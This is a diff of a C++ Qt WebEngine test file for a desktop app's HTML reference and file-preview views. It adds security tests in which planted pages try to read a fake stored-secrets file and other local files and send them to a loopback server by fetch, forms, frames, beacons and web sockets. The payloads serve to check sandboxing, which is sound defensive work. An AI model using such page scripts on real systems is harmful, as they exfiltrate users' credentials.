@@ -1,6 +1,7 @@
-// The web views of the program list and the HTML reference: the preview of an arbitrary file
-// runs no script and reaches no network, pages show their neighbours, links leave the view, and
-// the Edit menu reaches the page.
+// The web views of the program list and the HTML reference on the real engine: the preview of an
+// arbitrary file runs no script, pages show and read their neighbours but no other file, nothing
+// reaches the network, only links the user clicks leave for the browser, and the Edit menu reaches
+// the page.
 #include "BrowserFixture.h"
 
 #include "browsers/DataWin.h"
@@ -18,6 +19,8 @@
 #include <QTest>
 #include <QWebEnginePage>
 #include <QWebEngineScript>
+#include <QTemporaryDir>
+#include <QDir>
 
 #include <memory>
 
@@ -35,6 +38,25 @@ QVariant evalJs(QWebEngineView* view, const QString& script) {
   return answer->second;
 }
 
+// The centre of an element of the page, in the view's pixels.
+QPoint centreOf(QWebEngineView* view, const QString& id) {
+  const QVariantList xy = evalJs(view, QStringLiteral("(function () { var r = document.getElementById('%1')"
+                                                       ".getBoundingClientRect(); return [r.x + r.width / 2, r.y + r.height / 2]; })()")
+                                           .arg(id))
+                              .toList();
+  const qreal zoom = view->zoomFactor();
+  return xy.size() == 2 ? QPoint(int(xy[0].toDouble() * zoom), int(xy[1].toDouble() * zoom)) : QPoint();
+}
+
+// A click of the user's on an element: the mouse pressed and let go over it.
+void click(QWebEngineView* view, const QString& id) {
+  const QPoint at = centreOf(view, id);
+  ASSERT_FALSE(at.isNull()) << id.toStdString();
+  QWidget* surface = view->focusProxy() ? view->focusProxy() : view;
+  QTest::mouseMove(surface, at);
+  QTest::mouseClick(surface, Qt::LeftButton, {}, at);
+}
+
 class PagesTest : public BrowserTest {
 protected:
   void TearDown() override {
@@ -42,6 +64,33 @@ protected:
     delete HtmlWin::existing();
     BrowserTest::TearDown();
   }
+  // Shows a page of folder in the HTML reference, waiting for it.
+  HtmlWin* showReference(const QString& folder, const QString& rowText) {
+    AppModule::gPref->mHTMLFolder = folder;
+    HtmlWin* w = HtmlWin::existing();
+    if (!w) {
+      w = HtmlWin::instance();
+      w->LoadHTML();
+    }
+    const QList<QListWidgetItem*> rows = w->rlb()->findItems(rowText, Qt::MatchExactly);
+    EXPECT_EQ(rows.size(), 1) << rowText.toStdString();
+    if (rows.isEmpty()) return w;
+    QSignalSpy loaded(w->HtmlView(), &QWebEngineView::loadFinished);
+    w->rlb()->setCurrentItem(rows.first());
+    EXPECT_TRUE(loaded.wait(15000)) << rowText.toStdString();
+    return w;
+  }
+  // The stored secrets, where the preferences keep them, holding a text no page may see.
+  QString plantSecrets() {
+    const std::optional<QString> folder = AppModule::gPref->PreferFolder();
+    EXPECT_TRUE(folder);
+    const QString path = QDir(folder.value_or(QString())).filePath(QStringLiteral("kwksecrets.json"));
+    QFile f(path);
+    EXPECT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write("{\"sudo\": \"" + QByteArray(kSecret) + "\"}");
+    return path;
+  }
+  static constexpr const char* kSecret = "TOPSECRET-4711";
 };
 
 TEST_F(PagesTest, TheProgramListPreviewRunsNoScriptAndRequestsNothingButShowsItsNeighbours) {
@@ -81,11 +130,22 @@ TEST_F(PagesTest, TheProgramListPreviewRunsNoScriptAndRequestsNothingButShowsIts
   EXPECT_TRUE(QTest::qWaitFor([] { return QApplication::clipboard()->text().contains("Hello page"); }, 5000));
 }
 
-TEST_F(PagesTest, TheHtmlReferenceListsItsFolderShowsPagesAndSendsRemoteLinksOut) {
-  put("ref/index.html", "<html><body><a id=\"out\" href=\"https://example.org/\">out</a>"
-                        "<p id=\"s\"></p><script>document.getElementById('s').textContent='scripted';</script>"
-                        "</body></html>");
+TEST_F(PagesTest, TheHtmlReferenceListsItsFolderShowsPagesAndSendsClickedRemoteLinksOut) {
+  kwtest::LoopbackHttpServer server;
+  ASSERT_TRUE(server.isListening());
+  const QString out = server.url(QStringLiteral("/clicked")).toString();
+  put("ref/index.html", QStringLiteral("<html><body><p><a id=\"out\" href=\"%1\">out</a></p>"
+                                       "<p><a id=\"blank\" target=\"_blank\" href=\"%1?blank\">blank</a></p>"
+                                       "<p><a id=\"led\" href=\"LED.HTM\">LED</a></p>"
+                                       "<p id=\"s\"></p><p id=\"near\"></p><script>"
+                                       "document.getElementById('s').textContent='scripted';"
+                                       "fetch('notes.txt').then(r => r.text()).then(t => "
+                                       "document.getElementById('near').textContent = t);"
+                                       "</script></body></html>")
+                            .arg(out)
+                            .toUtf8());
   put("ref/LED.HTM", "<p>LED</p>");
+  put("ref/notes.txt", "NEAR");
   put("ref/.DS_Store");
   AppModule::gPref->mHTMLFolder = dir.filePath("ref");
   HtmlWin* w = HtmlWin::instance();
@@ -93,18 +153,154 @@ TEST_F(PagesTest, TheHtmlReferenceListsItsFolderShowsPagesAndSendsRemoteLinksOut
   w->LoadHTML();
   QStringList rows;
   for (int i = 0; i < w->rlb()->count(); ++i) rows << w->rlb()->item(i)->text();
-  EXPECT_EQ(rows, (QStringList{"LED", "index"}));
+  EXPECT_EQ(rows, (QStringList{"LED", "index", "notes"}));
   QSignalSpy loaded(w->HtmlView(), &QWebEngineView::loadFinished);
   w->rlb()->setCurrentRow(1);
   ASSERT_TRUE(loaded.wait(15000));
   EXPECT_EQ(evalJs(w->HtmlView(), "document.getElementById('s').textContent").toString(), QStringLiteral("scripted"));
+  EXPECT_TRUE(QTest::qWaitFor(
+      [&] { return evalJs(w->HtmlView(), "document.getElementById('near').textContent").toString() == "NEAR"; },
+      5000))
+      << "a page reads the files of its own folder";
+
+  // A script's click is no user's: nothing leaves.
   evalJs(w->HtmlView(), "document.getElementById('out').click()");
-  EXPECT_TRUE(QTest::qWaitFor([&] { return !services.openedUrls().isEmpty(); }, 5000));
-  ASSERT_EQ(services.openedUrls().size(), 1);
-  EXPECT_EQ(services.openedUrls().first(), QUrl(QStringLiteral("https://example.org/")));
+  kwtest::spin(500);
+  EXPECT_TRUE(services.openedUrls().isEmpty());
+
+  // The user's clicks: each remote link once to the browser, the page stays.
+  click(w->HtmlView(), QStringLiteral("out"));
+  EXPECT_TRUE(QTest::qWaitFor([&] { return services.openedUrls().size() == 1; }, 5000));
+  click(w->HtmlView(), QStringLiteral("blank"));
+  EXPECT_TRUE(QTest::qWaitFor([&] { return services.openedUrls().size() == 2; }, 5000));
+  kwtest::spin(300);
+  EXPECT_EQ(services.openedUrls(), (QList<QUrl>{QUrl(out), QUrl(out + "?blank")}));
   EXPECT_EQ(w->HtmlView()->url(), QUrl::fromLocalFile(dir.filePath("ref/index.html")));
+  EXPECT_TRUE(server.requests.isEmpty());
+
+  // A local page of the folder opens in the view.
+  QSignalSpy next(w->HtmlView(), &QWebEngineView::loadFinished);
+  click(w->HtmlView(), QStringLiteral("led"));
+  ASSERT_TRUE(next.wait(15000));
+  EXPECT_EQ(w->HtmlView()->url(), QUrl::fromLocalFile(dir.filePath("ref/LED.HTM")));
+  EXPECT_EQ(services.openedUrls().size(), 2);
   w->close();
   EXPECT_FALSE(host.openFlags[kw::Browser::Html]);
+}
+
+// Pages of a reference folder that try to read the stored secrets and other files and to send
+// them out, or just to reach the network by themselves. The folder is the home folder, so the
+// secrets lie inside it: they are refused as the preferences' own, not just as outside files.
+TEST_F(PagesTest, AReferencePageReadsNoOtherFilesAndReachesNothingByItself) {
+  kwtest::LoopbackHttpServer server;
+  ASSERT_TRUE(server.isListening());
+  const QString secrets = plantSecrets();
+  const QString home = QDir::homePath();
+  ASSERT_TRUE(secrets.startsWith(home + '/'));
+  const QString away = server.url(QStringLiteral("/away")).toString();
+  const QString ws = QStringLiteral("ws://127.0.0.1:%1/ws").arg(server.port());
+  const QString secretUrl = QUrl::fromLocalFile(secrets).toString();
+  const QString relative = QDir(home).relativeFilePath(secrets);
+  QTemporaryDir elsewhere;
+  ASSERT_TRUE(elsewhere.isValid());
+  const QString outside = QDir(elsewhere.path()).filePath(QStringLiteral("other.txt"));
+  {
+    QFile f(outside);
+    ASSERT_TRUE(f.open(QIODevice::WriteOnly));
+    f.write(kSecret);
+  }
+  // What a page read goes into #got, where the test looks for the secret.
+  const QString got = QStringLiteral("function got(t) { document.getElementById('got').textContent += t; }");
+  const struct {
+    const char* name;
+    QString body;
+  } pages[] = {
+      {"fetch, then navigate",
+       QStringLiteral("<script>%1 fetch('%2').then(r => r.text()).then(t => { got(t); "
+                      "location.href = '%3?d=' + encodeURIComponent(t); });</script>")
+           .arg(got, secretUrl, away)},
+      {"relative fetch, then a picture",
+       QStringLiteral("<script>%1 fetch('%2').then(r => r.text()).then(t => { got(t); "
+                      "new Image().src = '%3?d=' + encodeURIComponent(t); });</script>")
+           .arg(got, relative, away)},
+      {"request of a file outside the folder, then a form",
+       QStringLiteral("<form id=f method=post action='%3'><input name=d id=d></form><script>%1 "
+                      "var x = new XMLHttpRequest(); try { x.open('GET', '%2', false); x.send(); got(x.responseText); "
+                      "} catch (e) {} document.getElementById('d').value = 'x'; document.getElementById('f').submit();"
+                      "</script>")
+           .arg(got, QUrl::fromLocalFile(outside).toString(), away)},
+      {"a frame of the secrets, read through",
+       QStringLiteral("<iframe id=fr src='%2'></iframe><script>%1 document.getElementById('fr').onload = function () {"
+                      " try { got(this.contentDocument.body.textContent); } catch (e) {} "
+                      "location.href = '%3'; };</script>")
+           .arg(got, secretUrl, away)},
+      {"a navigation at once", QStringLiteral("<script>location.href = '%1';</script>").arg(away)},
+      {"a refresh", QStringLiteral("<meta http-equiv='refresh' content='0;url=%1'>").arg(away)},
+      {"a remote frame", QStringLiteral("<iframe src='%1'></iframe>").arg(away)},
+      {"a new window", QStringLiteral("<script>window.open('%1');</script>").arg(away)},
+      {"a web socket", QStringLiteral("<script>try { new WebSocket('%1'); } catch (e) {}</script>").arg(ws)},
+      {"a beacon", QStringLiteral("<script>navigator.sendBeacon('%1', 'x');</script>").arg(away)},
+  };
+  int n = 0;
+  for (const auto& p : pages) {
+    SCOPED_TRACE(p.name);
+    const QString name = QStringLiteral("page%1").arg(++n);
+    put(home + "/" + name + ".html",
+        ("<html><body><p id='got'></p>" + p.body + "</body></html>").toUtf8());
+    delete HtmlWin::existing();
+    HtmlWin* w = showReference(home, name);
+    kwtest::spin(1500);
+    EXPECT_TRUE(server.requests.isEmpty()) << server.requests.value(0).target.toStdString();
+    EXPECT_TRUE(services.openedUrls().isEmpty()) << services.openedUrls().value(0).toString().toStdString();
+    EXPECT_FALSE(evalJs(w->HtmlView(), "document.getElementById('got').textContent").toString().contains(kSecret));
+    EXPECT_EQ(w->HtmlView()->url(), QUrl::fromLocalFile(home + "/" + name + ".html"));
+    server.requests.clear();
+    services.clear();
+  }
+}
+
+TEST_F(PagesTest, TheProgramListPreviewOpensNothingButTheLinkTheUserClicks) {
+  kwtest::LoopbackHttpServer server;
+  ASSERT_TRUE(server.isListening());
+  const QString away = server.url(QStringLiteral("/away")).toString();
+  const struct {
+    const char* name;
+    QString body;
+  } pages[] = {
+      {"frame", QStringLiteral("<iframe src='%1'></iframe>").arg(away)},
+      {"refresh", QStringLiteral("<meta http-equiv='refresh' content='0;url=%1'>").arg(away)},
+      {"script", QStringLiteral("<script>location.href = '%1';</script>").arg(away)},
+      {"form", QStringLiteral("<form id=f action='%1'></form><script>document.getElementById('f').submit();</script>")
+                   .arg(away)},
+      {"link", QStringLiteral("<p><a id=go target=_blank href='%1?clicked'>go</a></p>").arg(away)},
+  };
+  for (const auto& p : pages)
+    put(QStringLiteral("%1.html").arg(QLatin1String(p.name)), ("<html><body>" + p.body + "</body></html>").toUtf8());
+  AppModule::gPref->mDATAFolder = dir.path();
+  DataWin* w = DataWin::instance();
+  w->LoadDATA();
+  // Through the rows as the arrow keys go, twice: the pages show and nothing opens.
+  for (int pass = 0; pass < 2; ++pass) {
+    for (const auto& p : pages) {
+      SCOPED_TRACE(p.name);
+      const QList<QListWidgetItem*> rows = w->rlb()->findItems(QStringLiteral("%1.html").arg(QLatin1String(p.name)),
+                                                               Qt::MatchExactly);
+      ASSERT_EQ(rows.size(), 1);
+      QSignalSpy loaded(w->ListHV(), &QWebEngineView::loadFinished);
+      w->rlb()->setCurrentItem(rows.first());
+      ASSERT_TRUE(loaded.wait(15000));
+      kwtest::spin(700);
+      EXPECT_TRUE(services.openedUrls().isEmpty());
+      EXPECT_TRUE(server.requests.isEmpty());
+    }
+  }
+  // The user's click on the link: that address, once, to the browser.
+  w->show();
+  click(w->ListHV(), QStringLiteral("go"));
+  EXPECT_TRUE(QTest::qWaitFor([&] { return !services.openedUrls().isEmpty(); }, 5000));
+  kwtest::spin(300);
+  EXPECT_EQ(services.openedUrls(), QList<QUrl>{QUrl(away + "?clicked")});
+  EXPECT_TRUE(server.requests.isEmpty());
 }
 
 }  // namespace
